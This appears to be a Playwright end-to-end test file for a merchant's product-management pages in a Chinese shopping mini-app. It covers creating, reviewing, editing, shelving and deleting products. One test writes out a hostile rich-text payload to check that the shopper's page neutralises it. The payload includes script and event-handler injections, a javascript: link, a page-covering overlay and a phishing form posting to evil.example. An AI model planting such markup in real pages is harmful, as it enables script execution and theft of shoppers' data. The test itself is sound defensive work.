import type { Locator, Page } from '@playwright/test';
import { expect, pageSection, test } from './fixtures';
import { backend, signIn } from './session';
import { openMerchantCentre } from './merchant-road';
import { shot } from './screenshot';

const MANAGE = 'pages-sub/merchant/manage/manage';
const EDIT = 'pages-sub/merchant/shopedit/shopedit';
const RESULT = 'pages-sub/home/success/success';
const SHOP_HOME = 'pages/map_child/shophome/shophome';
const PRODUCT = 'pages/map_child/commodity/commodity';
// 小满烘焙工作室, run by the merchant 10002
const OWN_SHOP = 16;
const SAVE = '/app/merchantProduct/addOrUpdate';

const PNG_RED = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==';
const picture = (name: string) => ({ name, mimeType: 'image/png', buffer: Buffer.from(PNG_RED, 'base64') });
const toast = (page: Page, text: string | RegExp) => page.locator('.van-toast:visible', { hasText: text });

type Row = { id: number; storeName: string; status: number };
type Record = { id: number; description: string; purchaseNotice: string; stock: number; status: number; image: string; sliderImage: string };

/**
 * The merchant's product management. The merchant centre's menu is the way in once it is built; until
 * then the page is opened by its address, signed in as the merchant.
 */
/** The merchant centre's "商品管理". */
async function openManagement(page: Page) {
  const { token, centre } = await openMerchantCentre(page);
  await centre.getByRole('button', { name: '商品管理' }).click();
  const manage = pageSection(page, MANAGE);
  await expect(manage.locator('.manage__row').first()).toBeVisible();
  return { token, manage };
}

const rowOf = (manage: Locator, name: string) => manage.locator('.manage__row', { hasText: name });
const listed = (page: Page, token: string, status: number, productType: number) =>
  backend<{ rows: Row[] }>(page, token, 'merchantProduct/queryPageList', {
    pageNum: 1,
    pageSize: 50,
    orderByColumn: '',
    isAsc: '',
    productType,
    productName: '',
    status,
  }).then((d) => d.rows);

/** A field of the edit form by its label. */
const field = (edit: Locator, label: string) =>
  edit.locator('.van-field', { has: edit.page().locator('.van-field__label', { hasText: label }) }).locator('input');

/** Picks pictures through the phone's chooser, which `opener` opens. */
async function pick(page: Page, opener: Locator, name: string) {
  const chooser = page.waitForEvent('filechooser');
  await opener.click();
  await (await chooser).setFiles([picture(name)]);
}

async function choose(page: Page, edit: Locator, label: string, option: string) {
  await edit.locator('.van-field', { hasText: label }).click();
  const sheet = page.locator('.van-popup:visible', { has: page.locator('.van-picker__title') });
  await sheet.locator('.van-picker-column__item', { hasText: option }).click();
  await sheet.locator('.van-picker__confirm').click();
  await expect(sheet).toBeHidden();
}

/** The tap lands on the control itself, not on anything drawn over it. */
async function expectTappable(page: Page, control: Locator, text: string) {
  const box = (await control.boundingBox())!;
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent?.trim(),
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(onTop).toBe(text);
}

test('a new product with a picture and formatted details waits for review, and once approved the shopper sees it', async ({ appPage: page }) => {
  // the whole road from the form through the review to the shopper's page: long on a busy machine
  test.slow();
  const { token, manage } = await openManagement(page);
  await expect(manage.getByRole('tab', { name: '已上架' })).toHaveAttribute('aria-selected', 'true');
  await expect(rowOf(manage, '6英寸鲜奶油蛋糕').getByRole('button')).toHaveText(['删除', '编辑', '下架']);
  // the chosen status in white on the highlight, the others in the brand's gradient
  await expect(manage.locator('.manage__status--on .manage__status-text')).toHaveCSS('color', 'rgb(255, 255, 255)');
  await page.waitForTimeout(300);
  await shot(page, 'manage');

  await expectTappable(page, manage.getByRole('button', { name: '新增商品' }), '新增商品');
  await manage.getByRole('button', { name: '新增商品' }).click();
  const edit = pageSection(page, EDIT);
  await expect(edit.locator('.van-nav-bar__title')).toHaveText('新增商品');
  await expect(edit.getByRole('button', { name: '商品类型' })).toHaveText('特权卡商品');
  await expect(edit.locator('#shopDescEditor .ql-editor')).toBeVisible();

  await field(edit, '商品名称').fill('草莓奶油蛋糕');
  await field(edit, '商品简介').fill('新鲜草莓，动物奶油');
  await field(edit, '零售价').fill('39.9');
  await field(edit, '优惠价(补贴前价)').fill('19.9');
  await field(edit, '特权卡补贴').fill('9.9');
  // exact to the fen: 19.9 less 9.9 is 10
  await expect(field(edit, '补贴价(实际售价)')).toHaveValue('10');
  await field(edit, '商品排序').fill('5');
  await field(edit, '商品库存').fill('30');
  await choose(page, edit, '状态', '自动上架');

  // no main picture yet: the form says so and sends nothing
  let saves = 0;
  page.on('request', (r) => void (r.url().endsWith(SAVE) && saves++));
  await edit.getByRole('button', { name: '提交审核' }).click();
  await expect(toast(page, '缺少商品图')).toBeVisible();
  await pick(page, edit.locator('section', { hasText: '商品图' }).getByRole('button', { name: '添加图片' }).first(), 'cake.png');
  await pick(page, edit.locator('.picture-grid').nth(1).getByRole('button', { name: '添加图片' }), 'slide.png');
  await expect(edit.locator('.picture-grid img')).toHaveCount(2);
  await page.mouse.wheel(0, -5000);
  await page.waitForTimeout(300);
  await shot(page, 'edit-top');

  // the details: bold words, then a picture from the phone
  const desc = edit.locator('#shopDescEditor .ql-editor');
  await desc.click();
  const descTools = edit.locator('.editor-box', { has: page.locator('#shopDescEditor') }).locator('.ql-toolbar');
  await descTools.locator('button.ql-bold').click();
  await page.keyboard.type('每日现做');
  await descTools.locator('button.ql-bold').click();
  await page.keyboard.type('，当天售完');
  await page.keyboard.press('Enter');
  await pick(page, descTools.locator('button.ql-image'), 'inside.png');
  await expect(desc.locator('img')).toHaveAttribute('width', '80%');
  await edit.locator('#shopDetailEditor .ql-editor').click();
  await page.keyboard.type('请提前一天预订');
  await page.waitForTimeout(300);
  await shot(page, 'edit-texts');

  // a discount above the retail price is refused before any picture is uploaded
  let uploads = 0;
  page.on('request', (r) => void (r.url().endsWith('/app/file/upload') && uploads++));
  const uploadsBefore = uploads;
  await field(edit, '优惠价(补贴前价)').fill('99');
  await edit.getByRole('button', { name: '提交审核' }).click();
  await expect(toast(page, '优惠价(补贴前价)不能大于零售价(划线价)')).toBeVisible();
  await field(edit, '商品名称').fill('莓'.repeat(61));
  await field(edit, '优惠价(补贴前价)').fill('19.9');
  await expect(toast(page, '优惠价(补贴前价)不能大于零售价(划线价)')).toBeHidden();
  await edit.getByRole('button', { name: '提交审核' }).click();
  await expect(toast(page, '商品名称不能超过60个字')).toBeVisible();
  await expect(toast(page, '商品名称不能超过60个字')).toBeHidden();
  expect(uploads - uploadsBefore).toBe(0);
  expect(saves).toBe(0);
  await field(edit, '商品名称').fill('草莓奶油蛋糕');

  const [save] = await Promise.all([page.waitForRequest((r) => r.url().endsWith(SAVE)), edit.getByRole('button', { name: '提交审核' }).dblclick()]);
  const body = save.postDataJSON() as Record & { price: number; vipSubsidy: number; isShow: number; type: number };
  expect(body).toMatchObject({ id: 0, type: 1, price: 10, vipSubsidy: 9.9, isShow: 1, stock: 30, storeName: '草莓奶油蛋糕' });
  expect(body.image).toMatch(/\/app\/file\/[0-9a-f]{32}\.png$/);
  expect(body.sliderImage).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/app\/file\/[0-9a-f]{32}\.png$/);
  expect(body.description).toMatch(
    /^<p><strong>每日现做<\/strong>，当天售完<\/p><p><img src="http:\/\/127\.0\.0\.1:\d+\/app\/file\/[0-9a-f]{32}\.png" width="80%"><\/p>$/,
  );
  expect(body.purchaseNotice).toBe('<p>请提前一天预订</p>');

  const result = pageSection(page, RESULT);
  await expect(result.getByText('申请已发送等待审核...')).toBeVisible();
  await expect(result.getByRole('button', { name: '确认返回' })).toBeVisible();
  expect(saves).toBe(1);

  // back on the management page: waiting for review, without a shelf button
  await page.goBack();
  await manage.getByRole('tab', { name: '审核中' }).click();
  await expect(rowOf(manage, '草莓奶油蛋糕').getByRole('button')).toHaveText(['删除', '编辑']);
  // the highlight has slid under the chosen status
  await expect(async () => {
    const mark = (await manage.locator('.manage__status-mark').boundingBox())!;
    const tab = (await manage.getByRole('tab', { name: '审核中' }).boundingBox())!;
    expect(Math.abs(mark.x + mark.width / 2 - (tab.x + tab.width / 2))).toBeLessThan(2);
  }).toPass();
  await expect(rowOf(manage, '草莓奶油蛋糕').locator('.manage__price')).toHaveText('￥10');
  await page.waitForTimeout(300);
  await shot(page, 'manage-review');
  const [waiting] = (await listed(page, token, 3, 1)).filter((r) => r.storeName === '草莓奶油蛋糕');

  // the platform approves it: a shopper finds it in the shop and sees its details
  expect((await (await page.request.post('/__test/review-product', { data: { id: waiting!.id, approved: true } })).json()).status).toBe(1);
  await signIn(page, 10001, `#/${SHOP_HOME}?markerId=${OWN_SHOP}`);
  await pageSection(page, SHOP_HOME).locator('.shop-home__product', { hasText: '草莓奶油蛋糕' }).click();
  const product = pageSection(page, PRODUCT);
  await expect(product.locator('.local-product__name')).toHaveText('草莓奶油蛋糕');
  await expect(product.locator('.local-product__price')).toHaveText('￥10 =');
  const details = product.locator('.local-product__card', { hasText: '商品详情' }).locator('.rich-text');
  await expect(details.locator('strong')).toHaveText('每日现做');
  await expect(details.locator('img')).toHaveJSProperty('complete', true);
  expect(await details.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  await expect(product.locator('.local-product__card', { hasText: '购买须知' })).toContainText('请提前一天预订');
  await details.scrollIntoViewIfNeeded();
  await page.waitForTimeout(300);
  await shot(page, 'shopper-product');
});

test('a product edited after a slow load keeps its stored details', async ({ appPage: page }) => {
  const { token, manage } = await openManagement(page);
  const [cake] = (await listed(page, token, 1, 1)).filter((r) => r.storeName === '6英寸鲜奶油蛋糕');
  const before = await backend<Record>(page, token, 'merchantProduct/getById', { id: cake!.id });
  expect(before.purchaseNotice).toContain('有效期');

  await page.request.post('/__test/fault', { data: { path: 'merchantProduct/getById', delayMs: 2500, times: 1 } });
  await rowOf(manage, '6英寸鲜奶油蛋糕').getByRole('button', { name: '编辑' }).click();
  const edit = pageSection(page, EDIT);
  await expect(edit.locator('.shop-edit__waiting').first()).toBeVisible();
  await shot(page, 'edit-loading');
  // nothing can be sent before the stored texts are in the editors
  await edit.getByRole('button', { name: '提交审核' }).click();
  await expect(toast(page, '商品信息加载中，请稍候')).toBeVisible();

  await expect(edit.locator('#shopDescEditor .ql-editor')).toHaveText('6英寸鲜奶油蛋糕，小满烘焙工作室到店使用。');
  await expect(edit.locator('#shopDetailEditor .ql-editor p')).toHaveCount(3);
  await expect(field(edit, '商品名称')).toHaveValue('6英寸鲜奶油蛋糕');
  await expect(field(edit, '补贴价(实际售价)')).toHaveValue('110');
  await field(edit, '商品库存').fill('66');
  const [save] = await Promise.all([page.waitForRequest((r) => r.url().endsWith(SAVE)), edit.getByRole('button', { name: '提交审核' }).click()]);
  // its stored pictures are sent as they are: nothing to upload
  expect(save.postDataJSON()).toMatchObject({ id: cake!.id, image: before.image, sliderImage: before.sliderImage, stock: 66 });
  await expect(pageSection(page, RESULT).getByText('申请已发送等待审核...')).toBeVisible();

  const after = await backend<Record>(page, token, 'merchantProduct/getById', { id: cake!.id });
  expect(after).toMatchObject({ description: before.description, purchaseNotice: before.purchaseNotice, stock: 66, status: 3 });
});

test('a hostile details text shows on the shopper’s product page without running or covering it', async ({ appPage: page }) => {
  const token = await signIn(page, 10002, `#/${MANAGE}`);
  const [cake] = (await listed(page, token, 1, 1)).filter((r) => r.storeName === '6英寸鲜奶油蛋糕');
  const record = await backend<Record & { [k: string]: unknown }>(page, token, 'merchantProduct/getById', { id: cake!.id });
  // sent past the app, as anyone holding a merchant's token could
  const hostile =
    '<p>真材实料</p><img src="/app/none.png" onerror="window.__ran=1"><script>window.__ran=2</script>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:red">盖住整页</div>' +
    '<a href="javascript:window.__ran=3">点我领券</a><svg onload="window.__ran=4"></svg><style>body{display:none}</style>' +
    '<iframe src="/app/"></iframe><form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>';
  const saved = await page.request.post(`/app/merchantProduct/addOrUpdate`, {
    data: { ...record, price: (record.discountPrice as number) - (record.vipSubsidy as number), description: hostile },
    headers: { Authorization: `Bearer ${token}` },
  });
  expect(((await saved.json()) as { code: number }).code).toBe(200);
  await page.request.post('/__test/review-product', { data: { id: cake!.id, approved: true } });

  await signIn(page, 10001, `#/${SHOP_HOME}?markerId=${OWN_SHOP}`);
  await pageSection(page, SHOP_HOME).locator('.shop-home__product', { hasText: '6英寸鲜奶油蛋糕' }).click();
  const product = pageSection(page, PRODUCT);
  const details = product.locator('.local-product__card', { hasText: '商品详情' }).locator('.rich-text');
  await expect(details).toContainText('真材实料');
  await expect(details).toContainText('盖住整页');
  await expect(details.locator('script, iframe, form, style, [onerror], [onload]')).toHaveCount(0);
  // the link lost its script: a tap runs nothing
  await details.getByText('点我领券').click();
  await expect(product).toBeVisible();
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
  // the box it tried to lay over the page stays inside the details
  await expectTappable(page, product.getByRole('button', { name: '立即购买' }), '立即购买');
  await expect(product.locator('.local-product__name')).toBeVisible();
  await details.scrollIntoViewIfNeeded();
  await page.waitForTimeout(300);
  await shot(page, 'hostile-details');
});

test('a product saved without carousel pictures shows the placeholder picture to the shopper, not an empty square', async ({ appPage: page }) => {
  const token = await signIn(page, 10002, `#/${MANAGE}`);
  const [cake] = (await listed(page, token, 1, 1)).filter((r) => r.storeName === '6英寸鲜奶油蛋糕');
  const record = await backend<Record & { [k: string]: unknown }>(page, token, 'merchantProduct/getById', { id: cake!.id });
  const saved = await page.request.post(`/app/merchantProduct/addOrUpdate`, {
    data: { ...record, price: (record.discountPrice as number) - (record.vipSubsidy as number), sliderImage: '' },
    headers: { Authorization: `Bearer ${token}` },
  });
  expect(((await saved.json()) as { code: number }).code).toBe(200);
  await page.request.post('/__test/review-product', { data: { id: cake!.id, approved: true } });

  await signIn(page, 10001, `#/${SHOP_HOME}?markerId=${OWN_SHOP}`);
  await pageSection(page, SHOP_HOME).locator('.shop-home__product', { hasText: '6英寸鲜奶油蛋糕' }).click();
  const product = pageSection(page, PRODUCT);
  const slide = product.locator('.local-product__slide');
  await expect(slide).toHaveCount(1);
  await expect(slide).toHaveAttribute('src', '/static/images/common/logo_icon.png');
  await expect(slide).toHaveJSProperty('complete', true);
  expect(await slide.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  const box = (await slide.boundingBox())!;
  expect(box.height).toBeGreaterThan(100);
  await page.waitForTimeout(300);
  await shot(page, 'no-carousel');
});

test('the merchant takes a product off and puts it back, reads a rejection and deletes after asking', async ({ appPage: page }) => {
  const { token, manage } = await openManagement(page);
  const confirmCard = page.locator('.manage__card:visible');

  // off the shelf, after asking
  await rowOf(manage, '6英寸鲜奶油蛋糕').getByRole('button', { name: '下架' }).click();
  await expect(confirmCard).toContainText('确定下架选中商品吗？');
  await confirmCard.getByRole('button', { name: '取消' }).click();
  await expect(confirmCard).toBeHidden();
  await expect(rowOf(manage, '6英寸鲜奶油蛋糕')).toBeVisible();
  await rowOf(manage, '6英寸鲜奶油蛋糕').getByRole('button', { name: '下架' }).click();
  await confirmCard.getByRole('button', { name: '确定' }).click();
  await expect(toast(page, '下架成功')).toBeVisible();
  await expect(rowOf(manage, '6英寸鲜奶油蛋糕')).toHaveCount(0);

  // a keyword typed without "搜索" counts at the next tab
  await manage.getByRole('searchbox').fill('蛋糕');
  const [query] = await Promise.all([
    page.waitForRequest((r) => r.url().endsWith('/app/merchantProduct/queryPageList')),
    manage.getByRole('tab', { name: '未上架' }).click(),
  ]);
  expect(query.postDataJSON()).toEqual({ pageNum: 1, pageSize: 10, orderByColumn: '', isAsc: '', productType: 1, productName: '蛋糕', status: 2 });
  await expect(manage.locator('.manage__row')).toHaveText([/6英寸鲜奶油蛋糕/]);
  await rowOf(manage, '6英寸鲜奶油蛋糕').getByRole('button', { name: '上架' }).click();
  await expect(confirmCard).toContainText('确定上架选中商品吗？');
  await confirmCard.getByRole('button', { name: '确定' }).click();
  await expect(toast(page, '上架成功')).toBeVisible();
  await expect(manage.getByText('暂无商品')).toBeVisible();
  expect((await listed(page, token, 1, 1)).map((r) => r.storeName)).toContain('6英寸鲜奶油蛋糕');

  // the rejections: one with the platform's reason, one without
  await manage.getByRole('searchbox').fill('');
  await manage.getByRole('tab', { name: '已驳回' }).click();
  await rowOf(manage, '全麦吐司').getByRole('button', { name: '驳回原因' }).click();
  await expect(confirmCard).toContainText('暂无驳回原因');
  await confirmCard.getByRole('button', { name: '确定' }).click();
  await manage.getByRole('tab', { name: '团购商品' }).click();
  await rowOf(manage, '生日蛋糕预订套餐').getByRole('button', { name: '驳回原因' }).click();
  await expect(confirmCard).toContainText('商品主图与商品名称不符，请更换主图后重新提交');
  await page.waitForTimeout(300);
  await shot(page, 'reject-reason');
  await confirmCard.getByRole('button', { name: '确定' }).click();

  await rowOf(manage, '生日蛋糕预订套餐').getByRole('button', { name: '删除' }).click();
  await expect(confirmCard).toContainText('确定删除选中商品吗？');
  await confirmCard.getByRole('button', { name: '确定' }).click();
  await expect(toast(page, '删除成功')).toBeVisible();
  await expect(rowOf(manage, '生日蛋糕预订套餐')).toHaveCount(0);

  // a new group-buy product starts on its own type; leaving it asks first, by the arrow and by the back key
  await manage.getByRole('button', { name: '新增商品' }).click();
  const edit = pageSection(page, EDIT);
  await expect(edit.getByRole('button', { name: '商品类型' })).toHaveText('团购商品');
  await expect(edit.locator('.van-field', { hasText: '特权卡补贴' })).toHaveCount(0);
  await edit.locator('.van-nav-bar__left').click();
  const leaveCard = page.locator('.shop-edit__leave:visible');
  await expect(leaveCard).toContainText('确认退出后页面填写的数据将会重置!');
  await page.waitForTimeout(400);
  await shot(page, 'leave-card');
  await leaveCard.getByRole('button', { name: '取消' }).click();
  await expect(edit).toBeVisible();
  await page.goBack();
  await leaveCard.getByRole('button', { name: '确认' }).click();
  await expect(manage).toBeVisible();
  await expect(edit).toHaveCount(0);
});
